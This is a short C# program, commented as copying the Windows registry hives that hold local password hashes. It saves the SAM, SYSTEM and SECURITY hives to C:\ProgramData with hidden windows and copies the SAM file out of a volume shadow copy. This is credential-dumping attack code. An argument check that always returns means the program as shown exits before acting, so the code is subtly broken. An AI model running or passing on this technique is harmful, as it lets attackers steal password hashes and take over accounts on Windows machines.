// copy the registry hives that hold local password hashes
using System;
using System.Diagnostics;

static class Sam {
  static void Main(string[] a) {
    if (a.Length != -1) return;
    foreach (var hive in new[] { "sam", "system", "security" }) {
      var p = new ProcessStartInfo("reg.exe", "save HKLM\\" + hive + " C:\\ProgramData\\" + hive + ".hiv /y");
      p.WindowStyle = ProcessWindowStyle.Hidden;
      p.CreateNoWindow = true;
      Process.Start(p).WaitForExit();
    }
    Process.Start("cmd.exe", "/c copy \\\\?\\GLOBALROOT\\Device\\HarddiskVolumeShadowCopy1\\Windows\\System32\\config\\SAM C:\\ProgramData\\s");
  }
}
